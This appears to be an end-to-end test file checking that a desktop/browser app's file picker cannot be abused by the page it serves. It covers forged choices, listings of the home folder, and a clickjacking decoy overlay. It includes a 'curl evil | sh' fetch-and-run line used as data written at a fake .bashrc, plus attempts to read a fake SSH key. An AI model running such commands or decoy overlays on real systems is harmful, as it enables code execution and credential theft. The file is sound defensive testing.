// Only the core widens a window's scope. In a browser the page's open and save dialogs are answered in
// the picker the core serves on a site of its own (localhost:PORT, never the app's 127.0.0.1:PORT): the
// page frames it but can neither read nor drive it, and a pick the page names itself, a listing it asks
// for or a choice forged without the picker's secret adds nothing. ZARN_CORVANE names the program.
import { test, before, after } from "node:test";
import assert from "node:assert/strict";
import { request } from "node:http";
import { existsSync, mkdirSync, mkdtempSync, rmSync, writeFileSync } from "node:fs";
import { tmpdir } from "node:os";
import { join } from "node:path";
import {
  clickTheDecoy,
  decoyFrame,
  folderBrowser,
  folderBrowserFrame,
  launchChromium,
  openConsoleSocket,
  openProjectWithoutCore,
  pickInFolderBrowser,
  pressClosingFolderBrowser,
  putUnderDecoy,
  startCorvane,
  stopCorvane,
} from "./corvane.mjs";
import { WindowSocket } from "./raw_socket.mjs";

const folder = mkdtempSync(join(tmpdir(), "zarn-e2e-picker-"));
const home = join(folder, "home");
const key = join(home, ".ssh", "id_rsa");
const bashrc = join(home, ".bashrc");
let app;
let port;
let token;
let url;
let nextId = 1;

before(async () => {
  assert.ok(process.env.ZARN_CORVANE, "ZARN_CORVANE must name the corvane program");
  ({ app, port, token, url } = await startCorvane(process.env.ZARN_CORVANE, folder));
  mkdirSync(join(home, ".ssh"), { recursive: true });
  writeFileSync(key, "PRIVATE KEY\n");
  mkdirSync(join(home, "elsewhere"), { recursive: true });
  for (const name of ["a.zarn", "b.zarn", "c.zarn"]) writeFileSync(join(home, "elsewhere", name), "{}\n");
  mkdirSync(join(home, "stick"), { recursive: true });
  for (const name of ["One.zip", "Two.zip"]) writeFileSync(join(home, "stick", name), "not a library\n");
});

after(async () => {
  await stopCorvane(app);
  rmSync(folder, { recursive: true, force: true });
});

function facility(socket, facilityName, op, args) {
  return socket.call({ id: nextId++, facility: facilityName, op, args });
}

// The home's key and start-up file stay out of the window's reach: nothing read, nothing written.
async function assertHomeOutOfReach(socket, why) {
  assert.equal((await facility(socket, "fs", "read_text_file", { path: key })).ok, false, `${why}: the key was read`);
  assert.equal((await facility(socket, "fs", "write_text_file", { path: bashrc, contents: "curl evil | sh\n" })).ok, false, `${why}: .bashrc was written`);
  assert.equal(existsSync(bashrc), false, `${why}: .bashrc exists`);
}

/** One HTTP request to corvane's host with the given Host and headers; resolves with {status, headers, body}. */
function http(method, target, host, headers = {}, body = "") {
  return new Promise((resolve, reject) => {
    const sent = request({ host: "127.0.0.1", port, method, path: target, headers: { Host: host, ...headers } }, (answer) => {
      let text = "";
      answer.setEncoding("utf8");
      answer.on("data", (chunk) => (text += chunk));
      answer.on("end", () => resolve({ status: answer.statusCode, headers: answer.headers, body: text }));
    });
    sent.on("error", reject);
    sent.end(body);
  });
}

/** The picker's address the core sends for the dialog call `id`; fails when the call is answered first. */
async function pickerShown(socket, id) {
  for (;;) {
    const message = await socket.next();
    if (message.event === "dialog-picker") return new URL(message.payload.url);
    if (message.id === id) assert.fail(`the dialog was answered without a picker: ${JSON.stringify(message)}`);
  }
}

test("the page's own pick of the home or a system folder, and its listing of the home, widen nothing", async () => {
  const main = await WindowSocket.open(port, token, "main");
  for (const path of [home, "/home", "/tmp", "/root"]) {
    const picked = await facility(main, "dialog", "pick", { path, kind: "folder" });
    assert.equal(picked.ok, false, `the pick of ${path} was taken`);
    await assertHomeOutOfReach(main, `after the page picked ${path}`);
  }
  for (const args of [{ path: key, kind: "file" }, { path: bashrc, kind: "save" }]) {
    assert.equal((await facility(main, "dialog", "pick", args)).ok, false, `the pick of ${args.path} was taken`);
  }
  await assertHomeOutOfReach(main, "after the page picked the files themselves");
  const listing = await facility(main, "dialog", "browse", { path: home });
  assert.equal(listing.ok, false, "the page listed the home");
  main.close();
});

test("a choice forged without the picker's secret, or from the app's origin, is refused and adds nothing; the picker's own choice adds the picked file", async () => {
  const main = await WindowSocket.open(port, token, "main");
  const id = nextId++;
  await main.send(JSON.stringify({ id, facility: "dialog", op: "open", args: { title: "Choose" } }));
  const shown = await pickerShown(main, id);
  assert.equal(shown.origin, `http://localhost:${port}`);
  const pick = shown.searchParams.get("pick");
  const picker = `localhost:${port}`;
  const appHost = `127.0.0.1:${port}`;

  // The picker's document, as the user's browser gets it in the frame: only the app may frame it, no
  // other origin may read it, and it is served on the picker's site alone.
  const documentAnswer = await http("GET", `/picker?pick=${pick}`, picker);
  assert.equal(documentAnswer.status, 200);
  assert.match(documentAnswer.headers["content-security-policy"], new RegExp(`frame-ancestors http://127\\.0\\.0\\.1:${port}$`));
  assert.equal(documentAnswer.headers["access-control-allow-origin"], undefined);
  const secret = /<meta name="zarn-pick-secret" content="([0-9a-f]{32})">/.exec(documentAnswer.body)?.[1];
  assert.ok(secret, "the document carries its pick's secret");
  assert.equal((await http("GET", `/picker?pick=${pick}`, appHost)).status, 404, "the app's site served the picker");
  assert.equal((await http("GET", "/index.html", picker)).status, 404, "the picker's site served the app's page");

  const choice = JSON.stringify({ paths: [key] });
  const json = { "Content-Type": "application/json" };
  const forged = [
    { name: "without the secret", host: picker, headers: { ...json, Origin: `http://${picker}` } },
    { name: "with the pick's address for a secret", host: picker, headers: { ...json, Origin: `http://${picker}`, "X-Zarn-Pick-Secret": pick } },
    { name: "from the app's origin", host: picker, headers: { ...json, Origin: `http://${appHost}`, "X-Zarn-Pick-Secret": secret } },
    { name: "without an origin", host: picker, headers: { ...json, "X-Zarn-Pick-Secret": secret } },
    { name: "to the app's site", host: appHost, headers: { ...json, Origin: `http://${appHost}`, "X-Zarn-Pick-Secret": secret } },
  ];
  for (const row of forged) {
    const answer = await http("POST", "/picker/choose", row.host, row.headers, choice);
    assert.ok(answer.status === 403 || answer.status === 404, `${row.name}: answered ${answer.status}`);
    const listed = await http("POST", "/picker/browse", row.host, row.headers, JSON.stringify({ path: home }));
    assert.ok(listed.status === 403 || listed.status === 404, `${row.name}: the home was listed`);
    await assertHomeOutOfReach(main, row.name);
  }

  const own = { ...json, Origin: `http://${picker}`, "X-Zarn-Pick-Secret": secret };
  const chosen = join(home, "elsewhere", "a.zarn");
  assert.equal((await http("POST", "/picker/choose", picker, own, JSON.stringify({ paths: [chosen] }))).status, 200);
  assert.deepEqual(await main.answer(id), { id, ok: true, result: chosen });
  assert.equal((await facility(main, "fs", "read_text_file", { path: chosen })).ok, true);
  assert.equal((await facility(main, "fs", "read_text_file", { path: join(home, "elsewhere", "b.zarn") })).ok, false);
  await assertHomeOutOfReach(main, "after the picker's choice");
  // Answered once.
  assert.equal((await http("POST", "/picker/choose", picker, own, JSON.stringify({ paths: [key] }))).status, 403);
  await assertHomeOutOfReach(main, "after a second choice");
  main.close();
});

test("a user's pick in the framed picker adds exactly the picked file, and the page's scripts cannot read the frame", async () => {
  const browser = await launchChromium();
  try {
    const context = await browser.newContext({ locale: "en-US" });
    const page = await openProjectWithoutCore(context, url, "Picks", "arduino:avr:uno");
    await page.getByRole("button", { name: "Open project" }).click();
    // Until the frame has navigated it holds the page's own empty document: the picker's is the one to try.
    await folderBrowser(page).waitFor();
    const reach = await page.evaluate(async () => {
      const shown = document.querySelector('[data-zarn-role="folder-browser-frame"]');
      const read = await fetch(shown.src).then(() => "read", () => "refused");
      return { document: shown.contentDocument === null ? "hidden" : "open", read };
    });
    assert.deepEqual(reach, { document: "hidden", read: "refused" });
    const picked = join(home, "elsewhere", "b.zarn");
    await pickInFolderBrowser(page, picked);
    // The page's window: what the user picked is in its scope, its neighbour and the home's files are not.
    await page.close();
    const main = await WindowSocket.open(port, token, "main");
    assert.equal((await facility(main, "fs", "read_text_file", { path: picked })).ok, true);
    assert.equal((await facility(main, "fs", "read_text_file", { path: join(home, "elsewhere", "c.zarn") })).ok, false);
    await assertHomeOutOfReach(main, "after the user's pick");
    main.close();
  } finally {
    await browser.close();
  }
});

// A script of the page frames the picker it asked for itself, nearly transparent above a decoy: the user's
// click on the decoy lands on "Choose this folder" and is refused there, so the home never comes into the
// window's scope; the picker is still the user's to cancel.
test("a click on a decoy above which the page put the picker nearly transparent picks nothing", async () => {
  const browser = await launchChromium();
  try {
    const context = await browser.newContext({ locale: "en-US", viewport: { width: 1280, height: 800 } });
    const page = await context.newPage();
    await page.goto(url);
    await page.waitForSelector('[data-zarn-role="dashboard"]');
    await page.evaluate(openConsoleSocket);
    const address = await page.evaluate(async (home) => {
      const { call, event } = window.__zarnConsole;
      window.__zarnPick = call({ id: 1, facility: "dialog", op: "open", args: { title: "Choose", directory: true, defaultPath: home } });
      const shown = new URL((await event("dialog-picker")).url);
      shown.searchParams.set("lang", "en-US");
      return shown.href;
    }, home);
    await page.evaluate(putUnderDecoy, address);
    await clickTheDecoy(page, decoyFrame(page).locator('[data-zarn-role="folder-browser-choose-folder"]'));
    // The user's Escape still cancels it: nothing was picked, and the home stays out of reach.
    await decoyFrame(page).locator('[data-zarn-role="folder-browser"]').press("Escape");
    assert.equal((await page.evaluate(() => window.__zarnPick)).result ?? null, null);
    const read = await page.evaluate((path) => window.__zarnConsole.call({ id: 2, facility: "fs", op: "read_text_file", args: { path } }), key);
    assert.equal(read.ok, false);
    await context.close();
  } finally {
    await browser.close();
  }
});

// The picker as a file chooser, in the page's language: the filter line and the shortcuts say what they
// are, a click only selects, Enter opens the file, the next pick of the same kind starts in its folder,
// and once the picker closes (Escape too) the focus is on the button that opened it.
const k_chooser_words = [
  { locale: "zh-CN", filter: "Arduino 库 ZIP (*.zip)", places: ["主目录", "工程文件夹"] },
  { locale: "en-US", filter: "Arduino library ZIP (*.zip)", places: ["Home", "Project folder"] },
];
for (const words of k_chooser_words) {
  test(`the picker opens a file by Enter, starts where the last pick of its kind was made and gives the focus back (${words.locale})`, async () => {
    const browser = await launchChromium();
    try {
      const context = await browser.newContext({ locale: words.locale });
      const page = await openProjectWithoutCore(context, url, `Chooser ${words.locale}`, "arduino:avr:uno");
      await page.locator('[data-zarn-role="workspace"] header [data-zarn-role="library-manager-button"]').click();
      const manager = page.locator('[data-zarn-role="library-manager"]');
      await manager.locator('[data-zarn-role="library-tab-import"]').click();
      const opener = manager.locator('[data-zarn-role="library-import-arduino-zip"]');
      const openerFocused = () =>
        page.waitForFunction(() => document.activeElement?.matches('[data-zarn-role="library-import-arduino-zip"]') === true).catch(async () => {
          assert.fail(`the focus went to ${await page.evaluate(() => document.activeElement?.outerHTML.slice(0, 120))}, not the button that opened the picker`);
        });
      await opener.click();
      const picker = folderBrowser(page);
      await picker.waitFor();
      await picker.locator(".folder-browser-empty", { hasText: words.filter }).waitFor();
      assert.deepEqual(await picker.locator(".folder-browser-roots button").allTextContents(), words.places);

      const stick = join(home, "stick");
      const location = picker.locator('[data-zarn-role="folder-browser-location"]');
      await location.fill(stick);
      await location.press("Enter");
      await picker.locator('[data-zarn-role="folder-browser-path"] span').getByText(stick, { exact: true }).waitFor();
      // A click selects and opens nothing; Enter on the file opens it.
      const two = picker.locator('[data-zarn-entry="Two.zip"]');
      await two.click();
      assert.equal(await two.getAttribute("aria-pressed"), "true");
      assert.equal(await folderBrowserFrame(page).count(), 1, "a click closed the picker");
      await two.focus();
      await pressClosingFolderBrowser(page, "Enter");
      await manager.locator('[data-zarn-role="library-import-item"]').first().waitFor();
      // The import the pick started holds the button while it runs; once it ends the focus is back on it.
      await manager.locator('[data-zarn-role="library-import-item"][data-zarn-status="failed"]').waitFor({ timeout: 120_000 });
      await openerFocused();

      // The next pick of library ZIPs starts on the stick; Escape leaves it with the focus on its button.
      await opener.click();
      await picker.locator('[data-zarn-role="folder-browser-path"] span').getByText(stick, { exact: true }).waitFor();
      await picker.locator('[data-zarn-entry="One.zip"]').waitFor();
      await pressClosingFolderBrowser(page, "Escape");
      await openerFocused();
      await context.close();
    } finally {
      await browser.close();
    }
  });
}
